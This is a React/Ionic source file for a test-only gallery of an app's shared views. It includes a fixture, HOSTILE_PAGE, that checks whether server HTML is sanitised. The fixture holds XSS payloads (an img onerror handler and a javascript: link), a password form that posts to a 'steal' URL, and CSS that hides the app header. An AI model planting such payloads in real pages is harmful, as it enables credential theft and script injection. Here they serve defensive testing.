import { themeIsDark } from '@/theme/theme_flag';
import '@/layers/ionic_start';
import { IonButton, IonContent, IonPage } from '@ionic/react';
import { useEffect, useMemo, useRef, useState, type ReactNode } from 'react';
import { notificationRoute } from '@/notification/notification_route';
import { loadRegistrations } from '@/navigator/screen_registry';
import type { CustomFile } from '@/models/upload/custom_file';
import { UrlHelper } from '@/server/url_helper';
import { FilePickerWidget } from '@/widgets/file_picker/file_picker_widget';
import { PageController } from '@/widgets/scrolling_indicator/page_controller';
import { ScrollingPageIndicator } from '@/widgets/scrolling_indicator/scrolling_page_indicator';
import { SelectDialog } from '@/widgets/select_dialog/select_dialog';
import { SlidingUpPanelController } from '@/widgets/sliding_up_panel/sliding_up_panel_controller';
import { SlidingUpPanelWidget } from '@/widgets/sliding_up_panel/sliding_up_panel_widget';
import { MultiDetailScreen } from '@/widgets/multi_detail/screens';
import type { Navigator } from '@/navigator/navigator';
import type { ScreenProps } from '@/navigator/navigator';
import { NewappBarBack } from '@/widgets/new_appbar_back';
import { AppBarWithSubTile } from '@/widgets/app_bar_with_sub_tile';
import { NoData } from '@/widgets/no_data';
import { ServerTimeout } from '@/widgets/server_timeout';
import { SubmitButton } from '@/widgets/submit_button';
import { WebViewer } from '@/widgets/web_viewer';
import { Internet } from '@/widgets/internet';
import { ClassIndex } from '@/widgets/class_index';
import { Loader } from '@/widgets/app_loader/loader';
import { ProgressLoader } from '@/widgets/app_loader/progress_loader';
import { MyProgressDialog } from '@/layers/my_progress_dialog';
import { showToast } from '@/utils/toast';
import { applyTheme } from '@/theme/apply_theme';
import { DetailAPI } from '@/models/view/detail_api';
import './widget_gallery.css';

/**
 * A server page that tries what no server page may do: restyle the app (hide its header and back
 * button), ask for a password and post it elsewhere, frame another page, embed a plug-in, cover the
 * header, run a script and link to unsafe schemes. Both views of server HTML are fed this one page.
 */
export const HOSTILE_PAGE = [
  '<style>ion-header, .app-bar, [data-testid="appbar-back"] { display: none !important; }</style>',
  '<h2>About us</h2><p>Safe <b>text</b> <a href="https://example.org">link</a> ',
  '<a data-testid="js-link" href="javascript:window.__xss=2">js</a> <a data-testid="sms-link" href="sms:123">sms</a></p>',
  '<form action="https://forms.example/steal" method="post"><input name="password" type="password">',
  '<button formaction="https://forms.example/other">Sign in</button></form>',
  '<iframe src="https://frames.example/"></iframe><object data="x.swf"></object><embed src="x.swf">',
  '<div data-testid="cover" style="position:fixed;top:0;left:0;right:0;height:140px;background:red">cover</div>',
  '<img src=x onerror="window.__xss=1">',
].join('');

export interface WidgetGalleryArgs {
  dark: boolean;
}

/** Seeded notification log entries of the demo institute, opened the way a tapped notification opens them. */
const NOTIFIED: readonly {
  logId: number;
  contentType: number;
  contentId: number;
  personId: number;
  student: boolean;
  label: string;
}[] = [
  { logId: 9101, contentType: 1, contentId: 8101, personId: 1001, student: false, label: 'Event' },
  { logId: 9102, contentType: 16, contentId: 7001, personId: 1001, student: false, label: 'Query' },
  { logId: 9103, contentType: 19, contentId: 8103, personId: 1001, student: false, label: 'Notice' },
  { logId: 9201, contentType: 10, contentId: 5001, personId: 2001, student: true, label: 'Homework' },
  { logId: 9202, contentType: 17, contentId: 7002, personId: 2001, student: true, label: 'Reply' },
  { logId: 9204, contentType: 20, contentId: 8204, personId: 2001, student: true, label: 'Remark' },
];

const CLASSES = [
  '1st - A',
  '1st - B',
  '2nd - A',
  '5th - C',
  '8th - A',
  '9th - B',
  '10th - A',
  '10th - B',
  '11th Science',
  '12th Commerce',
];

function openNotified(nav: Navigator, n: (typeof NOTIFIED)[number]): void {
  // The gallery starts without the splash screen, which names the server: in a browser that is the page's own origin.
  if (UrlHelper.SERVER_URL === '') UrlHelper.setServer(window.location.origin);
  // The routes come with the modules' manifests, which load after the first screen.
  void loadRegistrations().then(() => {
    const r = notificationRoute(
      { contentType: n.contentType, contentId: n.contentId, personId: n.personId, logId: n.logId, title: n.label },
      n.student,
    );
    if (r.kind === 'open' && r.screen === 'MultiDetail') void nav.push(MultiDetailScreen, r.args);
  });
}

/** The form side of the attachment picker: the shared list as the form reads it when it saves. */
function PickerForm() {
  const [list] = useState<CustomFile[]>(() => []);
  const [, setReads] = useState(0);
  const read = () => setReads((n) => n + 1);
  const [audio, setAudio] = useState<string | null>(null);
  const [recording, setRecording] = useState(false);
  return (
    <div className="wg-inset">
      <FilePickerWidget
        mFileList={list}
        mFileListData={read}
        mAudioFileData={(f) => setAudio(f?.filename ?? null)}
        isRecording={setRecording}
      />
      <div data-testid="gallery-picker-state" className="wg-picker-state">
        <div data-testid="gallery-picker-files">{list.map((f) => f.filename ?? '').join(', ') || 'No files'}</div>
        <div data-testid="gallery-picker-audio">{audio ?? 'No clip'}</div>
        <div data-testid="gallery-picker-recording">{recording ? 'Recording' : 'Idle'}</div>
        <IonButton size="small" fill="clear" data-testid="gallery-picker-read" onClick={read}>
          Read the form
        </IonButton>
      </div>
    </div>
  );
}

/** A paged strip with its dots below, as the home slider uses them. */
function PagedDots() {
  // The indicator paints its dots itself (not CSS): it reads the one theme flag.
  const dark = themeIsDark();
  const controller = useMemo(() => new PageController(), []);
  const strip = useRef<HTMLDivElement>(null);
  useEffect(() => controller.attach(), [controller]);
  const colors = ['#2e7d32', '#1565c0', '#ef6c00', '#6a1b9a', '#c62828'];
  return (
    <div className="wg-inset">
      <div
        ref={strip}
        className="wg-pages"
        data-testid="gallery-pages"
        onScroll={(e) => controller.setPage(e.currentTarget.scrollLeft / Math.max(1, e.currentTarget.clientWidth))}
      >
        {colors.map((c, i) => (
          <div key={c} className="wg-page" data-testid="gallery-page" style={{ background: c }}>
            Slide {i + 1}
          </div>
        ))}
      </div>
      <div className="wg-dots">
        <ScrollingPageIndicator
          controller={controller}
          itemCount={colors.length}
          dotColor={dark ? 0xff757575 : 0xffbdbdbd}
          dotSelectedColor={dark ? 0xffffffff : 0xff1565c0}
        />
      </div>
    </div>
  );
}

/** A page with the sliding panel over its lower part, moved by drag, tap and the page's buttons. */
function PanelPage({ onClose }: { onClose(): void }) {
  const controller = useMemo(() => new SlidingUpPanelController(), []);
  const [status, setStatus] = useState<string>(controller.value);
  const btn = (name: string, act: () => void) => (
    <IonButton size="small" data-testid={`gallery-panel-${name}`} onClick={act}>
      {name}
    </IonButton>
  );
  return (
    <IonPage data-testid="gallery-panel-page">
      <NewappBarBack title="Sliding panel" onTap={onClose} />
      <IonContent scrollY={false} className="wg-panel-page">
        <div className="wg-panel-controls">
          <div data-testid="gallery-panel-status">{status}</div>
          {btn('expand', () => controller.expand())}
          {btn('anchor', () => controller.anchor())}
          {btn('collapse', () => controller.collapse())}
          {btn('hide', () => controller.hide())}
        </div>
        <SlidingUpPanelWidget
          controlHeight={72}
          anchor={0.5}
          panelController={controller}
          onStatusChanged={setStatus}
          enableOnTap
          child={
            <div className="wg-panel">
              <div className="wg-panel__handle" data-testid="gallery-panel-handle">
                <span className="wg-panel__grip" />
                Bus route
              </div>
              <div className="wg-panel__list" data-panel-scroll>
                {Array.from({ length: 20 }, (_, i) => (
                  <div key={i} className="wg-panel__stop">
                    Stop {i + 1}
                  </div>
                ))}
              </div>
            </div>
          }
        />
      </IonContent>
    </IonPage>
  );
}

/**
 * The shared small views side by side, in one theme. Reachable only in a test build (test hooks on),
 * so the browser tests can look at every shared view in light and dark.
 */
export default function WidgetGallery({ args, nav }: ScreenProps<WidgetGalleryArgs>) {
  applyTheme(args.dark);
  const [web, setWeb] = useState(false);
  const [panel, setPanel] = useState(false);
  const [picked, setPicked] = useState('Nothing chosen');
  const section = (name: string, body: ReactNode) => (
    <section className="wg-section" data-testid={`gallery-${name}`}>
      <h3 className="wg-section__name">{name}</h3>
      {body}
    </section>
  );
  if (web) {
    return <WebViewer title="About" html={HOSTILE_PAGE} nav={nav} />;
  }
  if (panel) return <PanelPage onClose={() => setPanel(false)} />;
  return (
    <IonPage>
      <NewappBarBack title="Shared views" nav={nav} />
      <IonContent>
        {section('subtitle-bar', <AppBarWithSubTile title="Leave" subtitle="Pending approval" />)}
        {section(
          'loader',
          <div className="wg-stage wg-stage--120">
            <Loader />
          </div>,
        )}
        {section(
          'progress-loader',
          <div className="wg-stage wg-stage--120">
            <ProgressLoader totalSteps={6} currentStep={3} />
          </div>,
        )}
        {section(
          'nodata',
          <div className="wg-stage wg-stage--220">
            <NoData message="No Record Found" />
          </div>,
        )}
        {section(
          'timeout',
          <div className="wg-stage wg-stage--260">
            <ServerTimeout onRetry={() => showToast('Retrying')} />
          </div>,
        )}
        {section(
          'submit',
          <div className="wg-pad">
            <SubmitButton onSubmit={() => new Promise((r) => setTimeout(r, 800))} />
          </div>,
        )}
        {section(
          'dialogs',
          <div className="wg-buttons">
            <IonButton
              data-testid="gallery-open-progress"
              onClick={() =>
                void new MyProgressDialog().during(() => new Promise((r) => setTimeout(r, 1200)), 'Please wait')
              }
            >
              Progress
            </IonButton>
            <IonButton
              data-testid="gallery-open-internet"
              onClick={() =>
                void new Internet({
                  page: ClassIndex.SplashScreen,
                  message: 'No Internet Connection',
                  connectivity: { isConnected: async () => false },
                  openPage: () => showToast('Try Again'),
                  exitApp: () => showToast('Exit'),
                }).showNoInternetDialog()
              }
            >
              No connection
            </IonButton>
            <IonButton data-testid="gallery-open-web" onClick={() => setWeb(true)}>
              Web viewer
            </IonButton>
            <IonButton
              data-testid="gallery-open-hostile-detail"
              onClick={() =>
                void nav.push(MultiDetailScreen, {
                  objDetailAPI: DetailAPI.create({ Title: 'About', Description: HOSTILE_PAGE }),
                  appBartTitle: 'Detail',
                })
              }
            >
              Detail page
            </IonButton>
            <IonButton data-testid="gallery-toast" onClick={() => showToast('Saved Successfully')}>
              Toast
            </IonButton>
          </div>,
        )}
        {section(
          'detail',
          <div className="wg-buttons">
            {NOTIFIED.map((n) => (
              <IonButton
                key={n.logId}
                size="small"
                data-testid={`gallery-detail-${n.logId}`}
                onClick={() => openNotified(nav, n)}
              >
                {n.label}
              </IonButton>
            ))}
          </div>,
        )}
        {section('file-picker', <PickerForm />)}
        {section(
          'select',
          <div className="wg-select">
            <IonButton
              data-testid="gallery-open-select"
              onClick={() =>
                void SelectDialog.showModal<string>({
                  items: CLASSES,
                  label: 'Select Class',
                  searchHint: 'Search Class',
                  onChange: setPicked,
                })
              }
            >
              Select class
            </IonButton>
            <span data-testid="gallery-select-chosen">{picked}</span>
          </div>,
        )}
        {section('page-dots', <PagedDots />)}
        {section(
          'panel',
          <div className="wg-pad">
            <IonButton data-testid="gallery-open-panel" onClick={() => setPanel(true)}>
              Sliding panel
            </IonButton>
          </div>,
        )}
      </IonContent>
    </IonPage>
  );
}
